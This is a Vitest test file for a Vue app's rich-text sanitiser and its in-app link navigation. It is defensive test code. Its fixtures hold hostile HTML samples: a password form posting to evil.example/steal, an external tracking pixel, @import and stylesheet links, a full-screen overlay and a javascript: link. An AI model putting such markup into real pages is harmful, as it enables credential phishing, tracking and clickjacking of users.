// @vitest-environment jsdom
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import { flush, freshApp, type Harness } from '../testing/harness'
import { sanitizeRichText } from './richText'
import TextContent from './components/TextContent.vue'

/**
 * Checks rich text twice: as strings through `sanitizeRichText`, then as mounted content whose
 * links are tapped. `BASE` stands for the page's own address, so a site-relative picture resolves
 * to the app's origin and stays, while pictures from other sites go.
 */
const BASE = 'http://app.test/'
const clean = (html: string) => sanitizeRichText(html, BASE)

describe('rich text profile', () => {
  // Each row gives a pattern that must be gone and one that must remain, so output that drops
  // everything fails as well. In the own-picture row `/^$/` matches only an empty string, so there
  // it demands that something is left.
  it.each([
    ['a layer over the whole screen loses its position', '<div style="position:fixed;inset:0;z-index:9999;color:red">x</div>', /position/, /color: red/],
    ['absolute positioning is dropped too', '<p style="position: absolute; top: 0">x</p>', /position/, /<p[^>]*>x<\/p>/],
    ['a password form that posts elsewhere keeps only its text', '<form action="https://evil.example/steal" method="post">密码<input type="password" name="p"><button>登录</button></form>', /<form|<input|<button|evil/, /密码/],
    ['a picture from another site is removed', '<p>a<img src="https://evil.example/pixel.gif?u=1">b</p>', /img|evil/, /<p>ab<\/p>/],
    ['a picture of the app’s own hosts stays', '<img src="/web/static/icon/wx.jpg" alt="微信">', /^$/, /<img src="\/web\/static\/icon\/wx.jpg" alt="微信">/],
    ['outside styles are removed', '<style>@import url(https://evil.example/a.css)</style><link rel="stylesheet" href="https://evil.example/b.css"><p>t</p>', /style|link|evil/, /<p>t<\/p>/],
    ['a background fetched from elsewhere is dropped', '<div style="background:url(https://evil.example/c.png);color:blue">x</div>', /url|evil/, /color: blue/],
    ['the app’s own classes cannot be borrowed', '<div class="van-overlay">x</div>', /class/, /<div>x<\/div>/],
    ['a web link stays a link, without a target', '<a href="https://shop.example/x" target="_top">买</a>', /target/, /href="https:\/\/shop.example\/x"/],
    ['a script link loses its address', '<a href="javascript:top.location=1">点</a>', /href|javascript/, /<a>点<\/a>/]
  ])('%s', (_name, html, gone, kept) => {
    const out = clean(html)
    expect(out).not.toMatch(gone)
    expect(out).toMatch(kept)
  })
})

describe('links in shown rich text', () => {
  let h: Harness
  beforeEach(() => {
    h = freshApp()
    h.store.setExamineStatus(false)
  })

  it.each([
    ['a web address opens in the app’s web view', 'https://shop.example/x', `/pages/webview/webview?url=${encodeURIComponent('https://shop.example/x')}`],
    ['an app route opens that page', '/pages/tb/list?type=1', '/pages/tb/list?type=1']
  ])('%s', async (_name, href, opened) => {
    // The link text sits in a nested `<b>`, so the tap lands on a child and the page has to find
    // the link around it.
    const w = mount(TextContent, { props: { content: `<a href="${href}"><b>去看看</b></a>` } })
    // The sanitiser loads with the first rich text.
    await vi.waitFor(() => expect(w.find('b').exists()).toBe(true))
    // The event must bubble to reach a handler above the `<b>`, and must be cancelable, or
    // `defaultPrevented` would stay false whatever the handler did.
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
    w.find('b').element.dispatchEvent(tap)
    await flush(20)
    // The browser must not follow the link itself, since the app opens the page through its own
    // navigation.
    expect(tap.defaultPrevented).toBe(true)
    expect(h.p.pages.opened.at(-1)?.url).toBe(opened)
  })
})
